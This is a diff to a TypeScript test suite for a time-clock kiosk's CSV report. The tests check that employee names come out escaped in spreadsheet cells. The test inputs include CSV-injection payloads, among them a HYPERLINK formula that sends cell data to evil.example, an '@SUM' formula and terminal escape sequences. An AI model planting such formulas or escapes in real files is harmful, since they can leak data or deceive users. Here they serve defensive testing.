@@ -160,12 +160,11 @@ describe.each(databaseKinds())('stored text in the report on $label', (kind) => 
       '',
     ]);
 
-    const csv = reportCsv(report, SITE_ZONE);
+    // The refused punches stay on the terminal; the CSV is the shifts CSV, one row per shift.
+    const csv = reportCsv(report);
     expect(csv.split('\r\n').flatMap(rawControls)).toEqual([]);
     expect(csv.split('\r\n').slice(1)).toEqual([
-      `shift,${alice.id},Mallory\\u{A}2024-03-05  #1 Alice Martin: 08:00-17:00; 9.00 h\\u{1B}[2J\\u{202E},2024-03-05,08:00,,0.00,open_shift`,
-      `refused,999,"'=HYPERLINK(""http://evil.example/?""&A1,""Open"")",2024-03-05,2024-03-05T08:00:00.000,,,not_verified`,
-      `refused,998,\\u{1B}]0;owned\\u{7}@SUM(1),2024-03-05,2024-03-05T08:00:00.000\\u{A},,,not_verified`,
+      `${alice.id},Mallory\\u{A}2024-03-05  #1 Alice Martin: 08:00-17:00; 9.00 h\\u{1B}[2J\\u{202E},2024-03-05,2024-03-05 08:00,,2024-03-05T16:00:00Z,,0.00,0.00,0.00,no,forgotten_check_out`,
       '',
     ]);
   });
@@ -177,24 +176,30 @@ describe.each(databaseKinds())('stored text in the report on $label', (kind) => 
     { label: 'an at sign', name: '@SUM(A1)', cell: "'@SUM(A1)" },
     { label: 'a tab before an equals sign', name: '\t=1', cell: '\\u{9}=1' },
     { label: 'a plain name', name: 'Ann Lee', cell: 'Ann Lee' },
+    {
+      label: 'a formula with quotes and commas',
+      name: '=HYPERLINK("http://evil.example/?"&A1,"Open")',
+      cell: `"'=HYPERLINK(""http://evil.example/?""&A1,""Open"")"`,
+    },
   ])(
     'gives a CSV cell that starts with $label a form no spreadsheet runs',
     async ({ name, cell }) => {
+      kiosk.clock.set(Date.UTC(2024, 2, 5, 16));
+      const alice = await kiosk.enrol('Alice Martin');
+      expect((await kiosk.verifyAndPunch(alice)).statusCode).toBe(200);
+      // Stored as an older version, which checked no names, could have kept it.
       await database.store.db
-        .insertInto('refused_punches')
-        .values({
-          employee_id: 999,
-          employee_name: name,
-          client_timestamp: '2024-03-05T08:00:00.000',
-          server_time: Date.UTC(2024, 2, 5, 16),
-          reason: 'not_verified',
-        })
+        .updateTable('employees')
+        .set({ name })
+        .where('id', '=', alice.id)
         .execute();
       const report = await buildReport(database.store, {
         timeZone: SITE_ZONE,
         maxShiftMs: 16 * HOUR,
       });
-      expect(reportCsv(report, SITE_ZONE).split('\r\n')[1]?.split(',')[2]).toBe(cell);
+      const row = reportCsv(report).split('\r\n')[1] ?? '';
+      const prefix = `${alice.id},${cell},`;
+      expect(row.slice(0, prefix.length)).toBe(prefix);
     },
   );
 });
@@ -256,7 +261,7 @@ describe('names on the admin command line', () => {
   it('writes the CSV readable by its owner only', async () => {
     const file = path.join(dir, 'r.csv');
     expect(await run('report', '--csv', file)).toBe(0);
-    expect(readFileSync(file, 'utf8')).toContain('kind,employee_id');
+    expect(readFileSync(file, 'utf8')).toContain('employee_id,employee_name');
     expect(statSync(file).mode & 0o777).toBe(0o600);
   });
 });
